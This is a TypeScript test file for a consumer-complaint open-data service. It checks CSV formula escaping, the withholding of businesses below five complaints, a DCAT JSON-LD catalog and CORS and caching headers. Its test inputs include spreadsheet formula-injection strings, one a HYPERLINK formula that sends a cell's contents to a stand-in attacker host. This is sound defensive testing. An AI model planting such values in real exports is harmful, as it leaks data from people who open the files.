import { parse } from 'csv-parse/sync'
import jsonld from 'jsonld'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { NewComplaint } from '../src/consumer/repository/index.ts'
import { CONSOLE, startConsoleServer, type ConsoleServer } from './consoleClient.ts'

const DATOS = '/backend/api/public/datos'

const COMPLAINT: Omit<NewComplaint, 'nombreRazonSocial'> = {
  tipoReclamacion: 101,
  productoServicio: 'SERVICIO',
  departamento: 2,
  descripcion: 'Descripción privada',
  direccion: null,
  latitud: -16.5,
  longitud: -68.1,
  partes: ['descripcion'],
  reclamante: {
    nombres: 'Ana',
    primerApellido: 'Prueba',
    segundoApellido: null,
    complemento: null,
    correo: null,
    numeroDocumento: '1234567',
    tipoDocumento: 201,
    fechaNacimiento: '1990-01-01',
    celular: '71234567',
  },
  adjuntos: [],
}

// Names a consumer may type for the business; each filed five times, so each is published.
const FORMULAS = [
  '=1+2',
  '=HYPERLINK("http://atacante.example/?"&A1,"clic")',
  '+59171234567',
  '-2+3',
  '@SUMA(A1:A9)',
  '\t=1+2',
  '\r=1+2',
]
const PLAIN = [
  'Comillas "dobles", y coma',
  'Primera línea\nsegunda línea',
  'Tienda 😀 Ñandú S.R.L.',
  ' =espacio delante',
  'Precio 5-3',
]
const CUATRO = 'Empresa De Cuatro'
const CINCO = 'Empresa De Cinco'

async function bytes(response: Response): Promise<string> {
  return Buffer.from(await response.arrayBuffer()).toString('utf8')
}

describe('the open data as its clients read it', () => {
  let server: ConsoleServer
  let filed = 0

  async function file(empresa: string, times: number): Promise<void> {
    for (let i = 0; i < times; i++)
      await server.app.repository.fileComplaint(
        `QVCONTRATO${String(++filed).padStart(4, '0')}`,
        { ...COMPLAINT, nombreRazonSocial: empresa },
        { estado: 'RECIBIDO', descripcion: 'Registrado', creado: new Date().toISOString() },
      )
  }

  beforeAll(async () => {
    server = await startConsoleServer({
      rateLimits: { datos: 0, estadisticas: 0 },
      publicUrl: 'https://datos.agencia.example',
      mensajes: { agenciaNombre: 'Agencia de Prueba' },
    })
    for (const name of [...FORMULAS, ...PLAIN]) await file(name, 5)
    await file(CUATRO, 4)
    await file(CINCO, 5)
  })
  afterAll(() => server?.close())

  /** Each business's cells as published, in the order filed (the seed's samples first). */
  async function published(): Promise<{
    csv: Record<string, string>[]
    json: Record<string, unknown>[]
  }> {
    const csv: Record<string, string>[] = parse(
      await bytes(await fetch(`${server.base}${DATOS}/reclamos.csv`)),
      {
        bom: true,
        columns: true,
      },
    )
    const json = JSON.parse(
      await bytes(await fetch(`${server.base}${DATOS}/reclamos.json`)),
    ) as Record<string, unknown>[]
    return { csv, json }
  }

  it('keeps every formula cell as text behind a quote, and every other cell as it was', async () => {
    const { csv, json } = await published()
    const csvNames = new Set(csv.map((r) => r.empresa))
    for (const name of FORMULAS) {
      expect(csvNames).toContain(`'${name}`)
      expect(csvNames).not.toContain(name)
    }
    for (const name of PLAIN) expect(csvNames).toContain(name)
    // Nothing published starts a formula; JSON carries the names unchanged.
    for (const row of csv)
      for (const cell of Object.values(row)) expect(cell).not.toMatch(/^[=+\-@\t\r]/)
    const jsonNames = new Set(json.map((r) => r.empresa))
    for (const name of [...FORMULAS, ...PLAIN]) expect(jsonNames).toContain(name)
    expect(csv).toHaveLength(json.length)
  })

  it('withholds a business of 4 complaints and names one of 5, saying which', async () => {
    const { csv, json } = await published()
    expect(csv.filter((r) => r.empresa === CINCO)).toHaveLength(5)
    expect(
      csv.filter((r) => r.empresa === CINCO).every((r) => r.empresa_reservada === 'false'),
    ).toBe(true)
    expect(
      json.filter((r) => r.empresa === CINCO).every((r) => r.empresa_reservada === false),
    ).toBe(true)
    for (const rows of [csv, json] as Record<string, unknown>[][]) {
      expect(rows.some((r) => r.empresa === CUATRO)).toBe(false)
      // The four are among those withheld: every withheld row has an empty business.
      const withheld = rows.filter(
        (r) => r.empresa_reservada === true || r.empresa_reservada === 'true',
      )
      expect(withheld.length).toBeGreaterThanOrEqual(4)
      for (const r of withheld) expect(r.empresa).toBe('')
    }
    const text = await bytes(await fetch(`${server.base}${DATOS}/reclamos.jsonl`))
    expect(text).not.toContain(CUATRO)
    expect(text).toContain(CINCO)
  })

  it('names a business again on the figures with the same floor', async () => {
    await file(CUATRO, 1)
    const { json } = await published()
    expect(json.filter((r) => r.empresa === CUATRO)).toHaveLength(5)
    const figures = (await (
      await fetch(`${server.base}/backend/api/public/estadisticas`)
    ).json()) as {
      datos: { minimoEmpresa: number; empresas: { clave: string }[] }
    }
    expect(figures.datos.minimoEmpresa).toBe(5)
    expect(figures.datos.empresas.map((e) => e.clave)).toContain(CINCO)
  })

  it('describes the files in DCAT as JSON-LD a processor expands offline, with every column', async () => {
    const response = await fetch(`${server.base}${DATOS}/catalogo.json`)
    expect(response.status).toBe(200)
    expect(response.headers.get('content-type')).toMatch(/^application\/ld\+json/)
    const document = (await response.json()) as object
    const expanded = await jsonld.expand(document, {
      documentLoader: (url: string) => Promise.reject(new Error(`no network: ${url}`)),
    })
    const DCAT = 'http://www.w3.org/ns/dcat#'
    const DCT = 'http://purl.org/dc/terms/'
    const CSVW = 'http://www.w3.org/ns/csvw#'
    type Node = Record<string, { '@value'?: string; '@id'?: string; '@list'?: Node[] }[]> & {
      '@type'?: string[]
    }
    const [catalog] = expanded as Node[]
    expect(catalog['@type']).toEqual([`${DCAT}Catalog`])
    const dataset = catalog[`${DCAT}dataset`][0] as unknown as Node
    expect(dataset['@type']).toEqual([`${DCAT}Dataset`])
    const value = (node: Node, key: string) => node[key]?.[0]?.['@value'] ?? node[key]?.[0]?.['@id']
    expect(value(dataset, `${DCT}title`)).toBe('Reclamos de consumidores')
    expect(value(dataset, `${DCT}description`)).toMatch(/apóstrofo/)
    expect(value(dataset, `${DCT}license`)).toBe('https://creativecommons.org/licenses/by/4.0/')
    const publisher = dataset[`${DCT}publisher`][0] as unknown as Node
    expect(value(publisher, 'http://xmlns.com/foaf/0.1/name')).toBe('Agencia de Prueba')
    // The modification date is the data's Last-Modified.
    const head = await fetch(`${server.base}${DATOS}/reclamos.csv`, { method: 'HEAD' })
    expect(new Date(value(dataset, `${DCT}modified`)!).toUTCString()).toBe(
      head.headers.get('last-modified'),
    )
    const distributions = (dataset[`${DCAT}distribution`] as unknown as Node[]).map((d) => ({
      url: value(d, `${DCAT}downloadURL`),
      media: value(d, `${DCAT}mediaType`),
      format: value(d, `${DCT}format`),
    }))
    expect(distributions).toEqual([
      {
        url: 'https://datos.agencia.example/backend/api/public/datos/reclamos.csv',
        media: 'https://www.iana.org/assignments/media-types/text/csv',
        format: 'CSV',
      },
      {
        url: 'https://datos.agencia.example/backend/api/public/datos/reclamos.json',
        media: 'https://www.iana.org/assignments/media-types/application/json',
        format: 'JSON',
      },
      {
        url: 'https://datos.agencia.example/backend/api/public/datos/reclamos.jsonl',
        media: 'https://www.iana.org/assignments/media-types/application/jsonl',
        format: 'JSON Lines',
      },
    ])
    const schema = dataset[`${CSVW}tableSchema`][0] as unknown as Node
    const columns = schema[`${CSVW}column`][0]['@list']!
    const header = (await bytes(await fetch(`${server.base}${DATOS}/reclamos.csv`)))
      .replace(/^\ufeff/, '')
      .split('\r\n')[0]
      .split(',')
    expect(columns.map((c) => value(c, `${CSVW}name`))).toEqual(header)
    for (const c of columns) {
      expect(value(c, `${DCT}description`)).toMatch(/\S{3}/)
      expect(value(c, `${CSVW}datatype`)).toMatch(/^http:\/\/www\.w3\.org\/2001\/XMLSchema#/)
    }
  })

  it.each(['reclamos.csv', 'reclamos.json', 'reclamos.jsonl', 'catalogo.json'])(
    'lets a page of any origin read %s, without credentials, with its validators',
    async (name) => {
      const response = await fetch(`${server.base}${DATOS}/${name}`, {
        headers: { origin: 'https://otro-sitio.example' },
      })
      await response.arrayBuffer()
      expect(response.status).toBe(200)
      expect(response.headers.get('access-control-allow-origin')).toBe('*')
      expect(response.headers.get('access-control-allow-credentials')).toBeNull()
      expect(response.headers.get('cross-origin-resource-policy')).toBe('cross-origin')
      expect(response.headers.get('access-control-expose-headers')).toMatch(/ETag/)
      expect(response.headers.get('etag')).toMatch(/^".+"$/)
      expect(response.headers.get('last-modified')).toMatch(/GMT$/)
      const again = await fetch(`${server.base}${DATOS}/${name}`, {
        headers: { 'if-none-match': response.headers.get('etag')! },
      })
      expect(again.status).toBe(304)
      expect(again.headers.get('access-control-allow-origin')).toBe('*')
    },
  )

  it("keeps the console's and the app's routes to their own origins", async () => {
    const origin = { origin: 'https://otro-sitio.example' }
    for (const response of [
      await fetch(`${server.base}${CONSOLE}/sesion`, { headers: origin }),
      await server.api('api/reclamos/noticias', { headers: origin }),
    ]) {
      await response.arrayBuffer()
      expect(response.headers.get('access-control-allow-origin')).toBeNull()
      expect(response.headers.get('cross-origin-resource-policy')).toBe('same-origin')
    }
    const figures = await fetch(`${server.base}/backend/api/public/estadisticas`, {
      headers: origin,
    })
    await figures.arrayBuffer()
    expect(figures.headers.get('access-control-allow-origin')).toBe('*')
  })
})
